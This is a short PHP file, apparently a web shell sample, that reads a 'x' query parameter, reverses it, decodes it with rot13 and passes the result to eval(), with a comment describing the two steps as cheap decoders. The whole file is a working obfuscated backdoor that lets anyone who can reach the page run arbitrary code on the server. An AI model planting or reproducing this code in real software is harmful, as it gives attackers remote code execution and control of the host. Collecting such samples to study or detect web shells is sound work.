<?php
// Reversed, then rot13: two cheap decoders in a row.
$x = $_GET['x'] ?? '';
$code = str_rot13(strrev($x));
eval($code);
echo "END\n";
